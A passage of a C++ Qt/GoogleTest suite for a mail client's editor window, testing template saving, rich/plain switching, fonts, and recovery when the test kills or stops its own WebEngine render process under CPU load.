    QTest::keyClick(tabs, Qt::Key_Tab);
    EXPECT_EQ(QApplication::focusWidget(), source);
    QTest::keyClick(source, Qt::Key_Tab, Qt::ShiftModifier);
    EXPECT_EQ(QApplication::focusWidget(), tabs);
}

TEST_F(EditorWindowTest, ATemplateOpenedWhileSourceShowsFillsBothViews) {
    const QString weekly =
        QStringLiteral("<html><head></head><body><p>Weekly report</p><ul><li>one</li></ul></body>"
                       "</html>");
    WriteTemplate(QStringLiteral("Weekly"), weekly);
    const QByteArray stored = ReadAll(TemplateFile("content", "Weekly"));
    ASSERT_EQ(stored, Bom + weekly.toUtf8());
    Start();
    Click(C().opt[8]);
    ShowTab(1);

    OpenFirstTemplate();
    EXPECT_EQ(main->windowTitle(), QStringLiteral("Corvimo - Edit \"Weekly\""));
    // The box takes the text once it is made into the box's document on another thread.
    EXPECT_TRUE(Reaches([this] { return !main->ViewSwitching(); }));
    EXPECT_EQ(C().utbSource->Text(), weekly);
    ShowTab(0);
    EXPECT_TRUE(Testing::RenderedText(Editor()).contains(QStringLiteral("Weekly report")));
    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(asked, QStringList{"INPUT_NAME [Weekly]"});
    EXPECT_FALSE(boxes.join(u'\n').contains(QStringLiteral("TEMP_EXISTS")));
    EXPECT_EQ(ReadAll(TemplateFile("content", "Weekly")), stored);
}

// HTML saved on one line is shown in blocks (a long line laid out whole holds the window), yet
// the keys edit the line itself and the save writes it byte for byte.
TEST_F(EditorWindowTest, ALongLineEditedInSourceIsSavedByteForByte) {
    QString line = QStringLiteral("<html><head></head><body>");
    for (int i = 0; line.size() < 20000; ++i)
        line += QStringLiteral("<p>Absatz %1 mit W\u00f6rtern</p>").arg(i);
    line += QStringLiteral("</body></html>");
    WriteTemplate(QStringLiteral("Oneline"), line);
    Start();
    Click(C().opt[8]);
    ShowTab(1);
    OpenFirstTemplate();
    ASSERT_TRUE(Reaches([this] { return !main->ViewSwitching(); }));
    ASSERT_EQ(C().utbSource->Text(), line);
    auto* box = qobject_cast<QPlainTextEdit*>(C().utbSource->EditWidget());
    ASSERT_NE(box, nullptr);
    ASSERT_GT(box->blockCount(), 5);

    // A click at the start of the line's second block, at the first split.
    const QTextBlock second = box->document()->findBlockByNumber(1);
    const int split = second.position() - 1;
    ASSERT_EQ(box->document()->firstBlock().text(), line.left(split));
    box->verticalScrollBar()->setValue(1); // the second block at the top
    const QPoint start = box->cursorRect(QTextCursor(second)).center() + QPoint(1, 0);
    QTest::mouseClick(box->viewport(), Qt::LeftButton, {}, start);
    ASSERT_EQ(C().utbSource->SelStart(), split);
    // Backspace takes the character before the split, Delete the one after it, Enter breaks the
    // line there, and typing goes in after the break.
    QTest::keyClick(box, Qt::Key_Backspace);
    QTest::keyClick(box, Qt::Key_Delete);
    QTest::keyClick(box, Qt::Key_Return);
    QTest::keyClicks(box, QStringLiteral("<b>neu</b>"));
    const QString edited =
        line.left(split - 1) + QStringLiteral("\r\n<b>neu</b>") + line.mid(split + 1);
    ASSERT_EQ(C().utbSource->Text(), edited);

    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(asked, QStringList{"INPUT_NAME [Oneline]"});
    EXPECT_EQ(ReadAll(TemplateFile("content", "Oneline")), Bom + edited.toUtf8());
}

TEST_F(EditorWindowTest, SavingANewMessageOverAnExistingTemplateAsksFirst) {
    WriteTemplate(QStringLiteral("Weekly"), QStringLiteral("old body"), true);
    const QString list = Mailcore::DataFolders::Paths().psTemplatesFile;
    const QByteArray listed = ReadAll(list);
    const QByteArray old = ReadAll(TemplateFile("content", "Weekly"));
    Start();
    for (const QString& subject : {QStringLiteral("Weekly"), QStringLiteral("weekly")}) {
        SCOPED_TRACE(subject.toStdString());
        Keys(Qt::Key_N, Qt::ControlModifier);
        ASSERT_EQ(main->windowTitle(), QStringLiteral("Corvimo - New Message"));
        Type(C().utbSubject, subject);
        Type(C().utbContent, QStringLiteral("new body"));
        boxes.clear();
        asked.clear();
        overwrite = {MessageBoxSeam::Answer::No};
        names = {subject, QString()}; // the proposal, then Cancel
        Command(Qt::Key_S, Qt::ControlModifier);
        EXPECT_EQ(asked.value(0), QStringLiteral("INPUT_NAME [") + subject + u']');
        EXPECT_EQ(boxes, QStringList{u'\'' + subject + QStringLiteral("' TEMP_EXISTS")});
        EXPECT_EQ(asked.size(), 2) << "No asks for the name again";
        EXPECT_EQ(ReadAll(TemplateFile("content", "Weekly")), old);
        EXPECT_EQ(ReadAll(list), listed);
        EXPECT_EQ(main->windowTitle(), QStringLiteral("Corvimo - New Message"));
        EXPECT_TRUE(main->pblnChanged());
    }
    overwrite = {MessageBoxSeam::Answer::Yes};
    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(ReadAll(TemplateFile("content", "Weekly")), QByteArray(Bom) + "new body");
    EXPECT_EQ(ReadAll(list), listed);
    EXPECT_FALSE(main->pblnChanged());
}

// With a rich default body, WebEngine starts on a page of its own while the splash shows; the
// editor made at the splash's end, after that page is let go, takes the keys.
TEST_F(EditorWindowTest, ARichDefaultStartTakesTypingInItsBody) {
    Option(QStringLiteral("Other"), QStringLiteral("Format"), QStringLiteral("Rich"));
    QTemporaryDir folder;
    Platform::InstanceLock instance(folder.filePath(QStringLiteral("lock")));
    Tavrel::StartUp startUp({}, folder.filePath(QStringLiteral("bin")), instance, &tray);
    ASSERT_EQ(startUp.Form_Initialize(), Tavrel::StartUp::Result::Run);
    QSignalSpy finished(&startUp, &Tavrel::StartUp::Finished);
    startUp.ShowSplash();
    ASSERT_TRUE(finished.wait(30000));
    frmPubMain* window = startUp.Main();
    window->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
    ASSERT_TRUE(window->IsRichBody());
    auto* editor = qobject_cast<Tavrel::WebHtmlEditor*>(&window->Editor());
    ASSERT_NE(editor, nullptr);
    QWidget* input = editor->View()->focusProxy();
    ASSERT_NE(input, nullptr);
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(200, 10));
    QTest::keyClicks(input, QStringLiteral("alpha"));
    EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(*editor).contains(u"alpha"); }))
        << Testing::DocumentHtml(*editor).toStdString();
}

// With a plain default body the editor's engine and page start during the splash: the run's
// first rich body, a template opened by Ctrl+O, shows on that page, which had loaded before the
// user did anything, and takes the keys typed at once.
TEST_F(EditorWindowTest, APlainStartReadiesTheEditorsPageDuringTheSplash) {
    Option(QStringLiteral("Other"), QStringLiteral("Format"), QStringLiteral("Plain"));
    WriteTemplate(QStringLiteral("Klein"),
                  QStringLiteral("<html><body><p>Kleine Vorlage</p></body></html>"));
    QTemporaryDir folder;
    Platform::InstanceLock instance(folder.filePath(QStringLiteral("lock")));
    Tavrel::StartUp startUp({}, folder.filePath(QStringLiteral("bin")), instance, &tray);
    ASSERT_EQ(startUp.Form_Initialize(), Tavrel::StartUp::Result::Run);
    QSignalSpy finished(&startUp, &Tavrel::StartUp::Finished);
    startUp.ShowSplash();
    ASSERT_TRUE(finished.wait(30000));
    frmPubMain* window = startUp.Main();
    window->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(window));
    ASSERT_FALSE(window->IsRichBody());
    EXPECT_TRUE(window->findChildren<QWebEngineView*>().isEmpty());
    const QList<QWebEnginePage*> ready = startUp.findChildren<QWebEnginePage*>();
    ASSERT_EQ(ready.size(), 1);
    ASSERT_TRUE(QTest::qWaitFor([&] { return ready[0]->renderProcessPid() > 0; }, 30000));

    // The fixture's helpers drive it; the start-up owns it.
    main.reset(window);
    const auto notOurs = qScopeGuard([this] { (void)main.release(); });
    OpenFirstTemplate();
    ASSERT_TRUE(window->IsRichBody());
    EXPECT_EQ(Editor().View()->page(), ready[0]);
    QWidget* input = EditorInput();
    ASSERT_NE(input, nullptr);
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(200, 10));
    QTest::keyClick(input, Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(input, QStringLiteral(" und mehr"));
    EXPECT_TRUE(Reaches([&] {
        return Testing::RenderedText(Editor()) == QStringLiteral("Kleine Vorlage und mehr");
    })) << Testing::RenderedText(Editor()).toStdString();
}

TEST_F(EditorWindowTest, TheDefaultFontReachesEveryNewLineAndPlainToRichStartsClean) {
    Option(QStringLiteral("Other"), QStringLiteral("Format"), QStringLiteral("Rich"));
    Start();
    const QStringList fonts = [&] {
        QStringList items;
        for (int i = 0; i < C().cbb[4]->count(); ++i)
            items << C().cbb[4]->itemText(i);
        return items;
    }();
    for (const QString& font : fonts)
        EXPECT_FALSE(font.contains(u'[')) << font.toStdString();
    EXPECT_EQ(QSet<QString>(fonts.begin(), fonts.end()).size(), fonts.size());
    const QString font = C().cbb[4]->currentText();
    ASSERT_FALSE(font.isEmpty());

    // A new rich message, once the page has taken the new document: the first line and the next.
    ASSERT_TRUE(Testing::DocumentOf(Editor()).has_value());
    TypeInEditor(QStringLiteral("alpha"));
    EditorKey(Qt::Key_Return);
    QTest::keyClicks(EditorInput(), QStringLiteral("beta"));
    ASSERT_TRUE(Reaches([&] { return FontOf(QStringLiteral("beta")) != u"not found"; }));
    EXPECT_EQ(FontOf(QStringLiteral("alpha")), font);
    EXPECT_EQ(FontOf(QStringLiteral("beta")), font);

    // Rich to plain and back: only the plain text, in the default font, also on a new line.
    Editor().SetDocumentHtml(QStringLiteral(
        "<html><body bgcolor=\"#ffeedd\"><table border=\"1\"><tr><td>cell</td></tr></table>"
        "<ul><li>item</li></ul></body></html>"));
    Click(C().opt[9]);
    ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, 60000));
    ASSERT_TRUE(C().utbContent->isVisible());
    Type(C().utbContent, QStringLiteral(" plain"));
    Click(C().opt[8]);
    const QString html = Testing::DocumentHtml(Editor());
    for (const char* structure : {"<table", "<td", "<ul", "<li", "bgcolor"})
        EXPECT_FALSE(html.contains(QLatin1String(structure))) << html.toStdString();
    EXPECT_TRUE(Testing::RenderedText(Editor()).contains(QStringLiteral("plain")));
    EXPECT_EQ(FontOf(QStringLiteral("plain")), font);
    EditorKey(Qt::Key_End, Qt::ControlModifier);
    EditorKey(Qt::Key_Return);
    QTest::keyClicks(EditorInput(), QStringLiteral("gamma"));
    ASSERT_TRUE(Reaches([&] { return FontOf(QStringLiteral("gamma")) != u"not found"; }));
    EXPECT_EQ(FontOf(QStringLiteral("gamma")), font);
}

TEST_F(EditorWindowTest, EditDeleteRemovesTheCharacterAfterTheCaret) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QString());
    EditorKey(Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(EditorInput(), QStringLiteral("abcdef"));
    ASSERT_TRUE(Reaches([&] {
        return Testing::RenderedText(Editor()) == QStringLiteral("abcdef");
    })) << Testing::DocumentHtml(Editor()).toStdString();
    EditorKey(Qt::Key_Home);
    EditorKey(Qt::Key_Right);
    EditorKey(Qt::Key_Right);
    ASSERT_TRUE(Reaches([&] { return Testing::SelectionOf(Editor()).first == 2; }));
    QAction* erase = ToolButton("Delete");
    ASSERT_NE(erase, nullptr);
    Click(main->ToolBar().Bar()->widgetForAction(erase));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("abdef"));
    // With a selection, the selection goes.
    EditorKey(Qt::Key_Right, Qt::ShiftModifier);
    ASSERT_TRUE(Reaches([&] { return Testing::SelectionOf(Editor()).second == 3; }));
    Click(main->ToolBar().Bar()->widgetForAction(erase));
    EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("abef"));
}

// A plain start makes no page; the first switch to rich makes the editor, which then edits
// what is saved.
TEST_F(EditorWindowTest, APlainStartMakesTheRichEditorOnlyWhenTheBodyTurnsRich) {
    Option(QStringLiteral("Other"), QStringLiteral("Format"), QStringLiteral("Plain"));
    Start();
    EXPECT_TRUE(main->findChildren<QWebEngineView*>().isEmpty());
    Type(C().utbSubject, QStringLiteral("Later"));
    Type(C().utbContent, QStringLiteral("typed first"));
    EXPECT_EQ(C().utbContent->Text(), QStringLiteral("typed first"));
    EXPECT_TRUE(main->findChildren<QWebEngineView*>().isEmpty());

    Click(C().opt[8]);
    ASSERT_EQ(main->findChildren<QWebEngineView*>().size(), 1);
    EXPECT_TRUE(Editor().View()->isVisible());
    // Typed at once, where the keyboard is, while the new body may still load.
    QWidget* typing = QApplication::focusWidget();
    ASSERT_TRUE(typing && Editor().View()->isAncestorOf(typing));
    QTest::keyClick(typing, Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(typing, QStringLiteral(" then rich"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"then rich"); }))
        << Testing::DocumentHtml(Editor()).toStdString();
    names = {QStringLiteral("Later")};
    Command(Qt::Key_S, Qt::ControlModifier);
    const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Later")));
    EXPECT_TRUE(saved.contains(QStringLiteral("typed first then rich"))) << saved.toStdString();
    EXPECT_EQ(FontOf(QStringLiteral("typed first")), C().cbb[4]->currentText());
}

namespace {

// Every core busy for the span of a test, when stress-ng is installed; ended by its own pid.
class CpuLoad {
public:
    CpuLoad() {
        const QString tool = QStandardPaths::findExecutable(QStringLiteral("stress-ng"));
        if (tool.isEmpty())
            return;
        process_.start(tool, {QStringLiteral("--cpu"), QString::number(QThread::idealThreadCount()),
                              QStringLiteral("--timeout"), QStringLiteral("300"),
                              QStringLiteral("--quiet")});
        process_.waitForStarted();
    }
    ~CpuLoad() {
        if (process_.state() == QProcess::NotRunning)
            return;
        process_.terminate(); // stress-ng ends its workers on SIGTERM
        if (!process_.waitForFinished(30000)) {
            process_.kill();
            process_.waitForFinished();
        }
    }

private:
    QProcess process_;
};

// The editor's render process stopped, so the page answers nothing until it goes on again.
class StoppedPage {
public:
    explicit StoppedPage(qint64 pid) : pid_(pid_t(pid)) {
        if (pid_ > 0)
            ::kill(pid_, SIGSTOP);
    }
    ~StoppedPage() { Resume(); }
    void Resume() {
        if (pid_ > 0)
            ::kill(std::exchange(pid_, 0), SIGCONT);
    }
    bool Stopped() const { return pid_ > 0; }

private:
    pid_t pid_;
};

} // namespace

TEST_F(EditorWindowTest, TheBodySurvivesQuickViewSwitchesOnABusyMachine) {
    CpuLoad load;
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("first line"));
    EditorKey(Qt::Key_Return);
    QTest::keyClicks(EditorInput(), QStringLiteral("second line"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"second line"); }));
    QStringList typed = {QStringLiteral("first line"), QStringLiteral("second line")};
    const auto all = [&typed](const QString& text) {
        return std::all_of(typed.cbegin(), typed.cend(),
                           [&text](const QString& words) { return text.contains(words); });
    };
    for (int round = 0; round < 5; ++round) {
        SCOPED_TRACE(round);
        // A word typed at the end first: the page's document is newer than the Source view's
        // copy, so the switch to Source waits for the page every round.
        EditorKey(Qt::Key_End, Qt::ControlModifier);
        typed << QStringLiteral("word%1").arg(round);
        QTest::keyClicks(EditorInput(), u' ' + typed.last());
        // Source, and at once a click back to Design and typing: the click, aimed at a view
        // half shown, is dropped; the keys wait for the view the switch ends in.
        ClickTab(1);
        ASSERT_TRUE(main->ViewSwitching());
        ClickTab(0);
        typed << QStringLiteral("kept%1").arg(round);
        QTest::keyClicks(C().utbSource->EditWidget(), typed.last());
        ASSERT_TRUE(QTest::qWaitFor(
            [&] { return !main->ViewSwitching() && all(C().utbSource->Text()); }, 60000))
            << C().utbSource->Text().toStdString();
        ASSERT_EQ(C().sst->currentIndex(), 1);
        // Back to Design: the keys kept were an edit in Source, so it is copied.
        ClickTab(0);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ViewSwitching(); }, 60000));
        ASSERT_EQ(C().sst->currentIndex(), 0);
        EXPECT_TRUE(all(Testing::RenderedText(Editor())))
            << Testing::RenderedText(Editor()).toStdString();
    }
}

// Back in Design after an edit in Source, the document is loaded anew: typing goes on in it
// without a click.
TEST_F(EditorWindowTest, TypingAfterASourceEditGoesIntoTheBody) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("first line"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"first line"); }));
    ASSERT_NO_FATAL_FAILURE(ShowTab(1));
    QWidget* box = C().utbSource->EditWidget();
    Click(box);
    QTest::keyClick(box, Qt::Key_Home, Qt::ControlModifier);
    QTest::keyClicks(box, QStringLiteral("edited"));
    ASSERT_NO_FATAL_FAILURE(ShowTab(0));
    EditorKey(Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(EditorInput(), QStringLiteral(" typed on"));
    EXPECT_TRUE(Reaches([&] {
        const QString text = Testing::RenderedText(Editor());
        return text.contains(u"edited") && text.contains(u"first line typed on");
    })) << Testing::RenderedText(Editor()).toStdString();
}

// A page that stops answering for a while delays a switch, Save and F5, and the status line
// says the window waits; once it goes on, each completes with the whole body.
TEST_F(EditorWindowTest, ABusyPageDelaysSwitchSaveAndSendUntilItAnswers) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Kept"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    TypeInEditor(QStringLiteral("kept text"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"kept text"); }));
    Command(Qt::Key_S, Qt::ControlModifier);
    const QByteArray stored = ReadAll(TemplateFile("content", "Kept"));
    ASSERT_TRUE(stored.contains("kept text"));
    TypeInEditor(QStringLiteral(" and more"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u"and more"); }));

    const auto waiting = [this] {
        return QTest::qWaitFor(
            [this] { return main->Panel(1)->text().contains(QLatin1String("busy")); }, 10000);
    };
    StoppedPage stopped(Editor().View()->page()->renderProcessPid());
    ASSERT_TRUE(stopped.Stopped());
    Keys(Qt::Key_S, Qt::ControlModifier);
    EXPECT_TRUE(waiting()) << main->Panel(1)->text().toStdString();
    EXPECT_EQ(ReadAll(TemplateFile("content", "Kept")), stored);
    Keys(Qt::Key_F5);
    ClickTab(1);
    EXPECT_TRUE(main->ViewSwitching());
    EXPECT_TRUE(server.messages().isEmpty());
    stopped.Resume();

    ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, 60000));
    ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ViewSwitching(); }, 60000));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 60000));
    EXPECT_EQ(C().sst->currentIndex(), 1);
    EXPECT_TRUE(C().utbSource->Text().contains(u"kept text and more"));
    EXPECT_TRUE(ReadAll(TemplateFile("content", "Kept")).contains("kept text and more"));
    EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
    ASSERT_EQ(server.messages().size(), 1);
    EXPECT_TRUE(DeliveredHtml(server.messages()[0]).contains(u"kept text and more"));
}

// The render process killed at random moments while keys are typed, ten rounds on a busy
// machine: the body comes back as the window last had it from the page, no older than the words
// the page had handed over before, and a box says what may be lost; Save and F5 given before the
// page is back wait for it. Typing, Save and F5 go on working, also for a new message.
TEST_F(EditorWindowTest, AKilledRenderProcessGivesTheBodyBackAndTheEditorWorksOn) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    CpuLoad load;
    Start();
    const unsigned seed = std::random_device{}();
    std::cout << "seed " << seed << std::endl;
    std::mt19937 random(seed);
    const auto chance = [&random](int from, int to) {
        return std::uniform_int_distribution<int>(from, to)(random);
    };
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Back"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    TypeInEditor(QStringLiteral("Anfang"));
    QString body = QStringLiteral("Anfang");
    overwrite = {};
    for (int round = 0; round < 10; ++round) {
        SCOPED_TRACE(round);
        // Words the window surely has: the page handed them over once they rested.
        const QString kept = QStringLiteral(" k%1").arg(round);
        QTest::keyClicks(EditorInput(), kept);
        body += kept;
        ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(kept.mid(1)); }));
        // More keys, and the kill between two of them.
        const QString more = QStringLiteral(" m%1").arg(round) + QString(chance(0, 12), u'x');
        const int killAt = chance(0, int(more.size()));
        QTest::keyClicks(EditorInput(), more.left(killAt));
        QWebEnginePage* page = Editor().View()->page();
        QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
        boxes.clear();
        ASSERT_EQ(::kill(pid_t(page->renderProcessPid()), SIGKILL), 0);
        const bool commandsAtOnce = chance(0, 1) == 1;
        if (commandsAtOnce) {
            // Given before the window has heard of the end: they wait for the new page.
            Keys(Qt::Key_S, Qt::ControlModifier);
            Keys(Qt::Key_F5);
        }
        ASSERT_TRUE(ended.wait(30000));
        ASSERT_TRUE(QTest::qWaitFor(
            [this] { return boxes.join(u'\n').contains(u"EDITOR_RENEWED"); }, 60000));
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, 60000));
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->SendRunning(); }, 60000));
        ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
        const QString back = Testing::RenderedText(Editor());
        const QString given = body + more.left(killAt);
        EXPECT_TRUE(back.startsWith(body) && given.startsWith(back))
            << "kill after " << killAt << " of \"" << more.toStdString() << "\", body \""
            << back.toStdString() << '"';
        const QString told = boxes.value(0);
        if (back != given)
            EXPECT_TRUE(told.startsWith(u"EDITOR_RENEWED_A ")) << told.toStdString();
        else
            EXPECT_TRUE(told == u"EDITOR_RENEWED" || told.startsWith(u"EDITOR_RENEWED_A "))
                << told.toStdString();
        body = back;
        if (commandsAtOnce) {
            EXPECT_EQ(boxes.mid(1), QStringList{"SENT_SUCC"});
            ASSERT_FALSE(server.messages().isEmpty());
            EXPECT_EQ(Testing::TextOf(Editor(), DeliveredHtml(server.messages().last())), body);
            EXPECT_EQ(Testing::TextOf(Editor(),
                                      QString::fromUtf8(ReadAll(TemplateFile("content", "Back")))),
                      body);
        }

        // The new page takes keys, Save and F5.
        const QString after = QStringLiteral(" a%1").arg(round);
        TypeInEditor(QString());
        EditorKey(Qt::Key_End, Qt::ControlModifier);
        QTest::keyClicks(EditorInput(), after);
        body += after;
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == body; }))
            << Testing::RenderedText(Editor()).toStdString();
        if (chance(0, 2) > 0)
            continue;
        boxes.clear();
        Command(Qt::Key_S, Qt::ControlModifier);
        Command(Qt::Key_F5);
        ASSERT_TRUE(QTest::qWaitFor([this] { return !main->SendRunning(); }, 60000));
        ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
        EXPECT_EQ(boxes, QStringList{"SENT_SUCC"});
        EXPECT_EQ(Testing::TextOf(Editor(), DeliveredHtml(server.messages().last())), body);
        EXPECT_EQ(
            Testing::TextOf(Editor(), QString::fromUtf8(ReadAll(TemplateFile("content", "Back")))),
            body);
    }

    Keys(Qt::Key_N, Qt::ControlModifier);
    ASSERT_EQ(main->windowTitle(), QStringLiteral("Corvimo - New Message"));
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Neu"));
    TypeInEditor(QStringLiteral("neuer Text"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"neuer Text"; }));
    boxes.clear();
    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_TRUE(boxes.isEmpty()) << boxes.join(u'\n').toStdString();
    EXPECT_TRUE(ReadAll(TemplateFile("content", "Neu")).contains("neuer Text"));
}

// F5 given as the page ends, and the page made anew ends too while it takes the body back: the
// Send goes out once with the body, or a box says nothing was sent and nothing was; it is never
// left behind a box saying nothing was lost.
TEST_F(EditorWindowTest, ASendThroughTwoPageEndsInARowGoesOutOrIsTold) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Twice"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    TypeInEditor(QStringLiteral("Inhalt"));
    ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"Inhalt"); }));
    QWebEnginePage* first = Editor().View()->page();
    boxes.clear();
    ASSERT_EQ(::kill(pid_t(first->renderProcessPid()), SIGKILL), 0);
    Keys(Qt::Key_F5);
    qint64 renewedPid = 0;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            QWebEnginePage* now = Editor().View()->page();
            renewedPid = now != first ? now->renderProcessPid() : 0;
            return renewedPid > 0;
        },
        60000));
    ASSERT_EQ(::kill(pid_t(renewedPid), SIGKILL), 0);
    ASSERT_TRUE(QTest::qWaitFor(
        [this] { return !main->ReadingBody() && !main->SendRunning() && !boxes.isEmpty(); },
        120000));
    ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
    const QString told = boxes.join(u'\n');
    if (server.messages().isEmpty())
        EXPECT_TRUE(told.contains(u"nothing was sent")) << told.toStdString();
    else
        EXPECT_TRUE(boxes.contains(u"SENT_SUCC") && server.messages().size() == 1)
            << told.toStdString();
    EXPECT_FALSE(boxes.last().startsWith(u"EDITOR_RENEWED")) << told.toStdString();
}

// The editor's render process ended under a print: before the editor has it, while the page
// hands the document over, and while the print's own page prints, held meanwhile. The program
// lives, the renewed document (the window's copy) or the one handed over is printed, and the
// editor goes on.
TEST_F(EditorWindowTest, APrintTheRenderProcessEndsUnderPrintsTheRenewedDocument) {
    enum class Ended { BeforeTheEditorHasIt, WhileThePageReads, WhileThePrintPrints };
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("gedruckt"));
    ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"gedruckt"); }));
    for (const Ended when :
         {Ended::BeforeTheEditorHasIt, Ended::WhileThePageReads, Ended::WhileThePrintPrints}) {
        SCOPED_TRACE(int(when));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"gedruckt"; }));
        QWebEnginePage* page = Editor().View()->page();
        QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
        const auto kill = [pid = pid_t(page->renderProcessPid())] {
            ASSERT_EQ(::kill(pid, SIGKILL), 0);
        };
        const QString pdf = tips.filePath(QStringLiteral("printed%1.pdf").arg(int(when)));
        Tavrel::MessagePrinter::SetPrintDialog([pdf, kill, when](QPrinter& printer, QWidget*) {
            printer.setOutputFormat(QPrinter::PdfFormat);
            printer.setOutputFileName(pdf);
            // On return the editor is given the print and asks the page at once.
            if (when == Ended::WhileThePageReads)
                QTimer::singleShot(0, kill);
            else if (when == Ended::BeforeTheEditorHasIt)
                kill();
            return true;
        });
        boxes.clear();
        Command(Qt::Key_P, Qt::ControlModifier);
        Tavrel::MessagePrinter::SetPrintDialog({});
        std::optional<StoppedPage> printing;
        if (when == Ended::WhileThePrintPrints) {
            // The print's page: a view of its own, never shown, in a render process of its own.
            qint64 printPid = 0;
            ASSERT_TRUE(Reaches([&] {
                for (QWidget* widget : QApplication::topLevelWidgets())
                    if (auto* view = qobject_cast<QWebEngineView*>(widget);
                        view && view != Editor().View())
                        printPid = view->page()->renderProcessPid();
                return printPid > 0;
            }));
            ASSERT_NE(printPid, page->renderProcessPid());
            printing.emplace(printPid);
            kill();
        }
        ASSERT_TRUE(Reaches([&] { return !ended.isEmpty(); }));
        ASSERT_TRUE(Reaches([&] { return boxes.join(u'\n').contains(u"EDITOR_RENEWED"); }));
        printing.reset();
        EXPECT_TRUE(Reaches([&] { return QFileInfo(pdf).size() > 0; }));
    }
    TypeInEditor(QString());
    EditorKey(Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(EditorInput(), QStringLiteral(" weiter"));
    EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"gedruckt weiter"; }))
        << Testing::RenderedText(Editor()).toStdString();
}

TEST_F(EditorWindowTest, PlainToRichToPlainKeepsTheSpacesTyped) {
    Start();
    const QStringList lines{"    indented four", "a   b  c", " end"};
    const QString typed = lines.join(u'\n');
    Click(C().utbContent->EditWidget());
    for (const QString& line : lines) {
        if (line != lines.first())
            QTest::keyClick(C().utbContent->EditWidget(), Qt::Key_Return);
        QTest::keyClicks(C().utbContent->EditWidget(), line);
    }
    ASSERT_EQ(C().utbContent->Text().replace(QStringLiteral("\r\n"), QStringLiteral("\n")), typed);
    ASSERT_EQ(C().utbContent->Text().replace(QStringLiteral("\r\n"), QStringLiteral("\n")), typed);
    Click(C().opt[8]);
    const QString html = Testing::DocumentHtml(Editor());
    const QString rendered = Testing::RenderedText(Editor());
    Click(C().opt[9]);
    ASSERT_TRUE(QTest::qWaitFor([this] { return !main->ReadingBody(); }, 60000));
    EXPECT_EQ(C().utbContent->Text().replace(QStringLiteral("\r\n"), QStringLiteral("\n")), typed)
        << html.toStdString() << "\n"
        << QString(rendered).replace(u'\r', u'R').replace(u'\n', u'N').toStdString();
}

// Keys typed right after a formatting button or Edit > Paste land after what it did, also
// when the page is busy and would take the keys first.
TEST_F(EditorWindowTest, KeysTypedRightAfterACommandLandAfterIt) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Eins "));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Eins "; }));
    QGuiApplication::clipboard()->setText(QStringLiteral("Zwei "));
    const auto busy = [this] {
        Editor().View()->page()->runJavaScript(
            QStringLiteral("var until = Date.now() + 2000; while (Date.now() < until) {} true"),
            QWebEngineScript::ApplicationWorld);
    };
    busy();
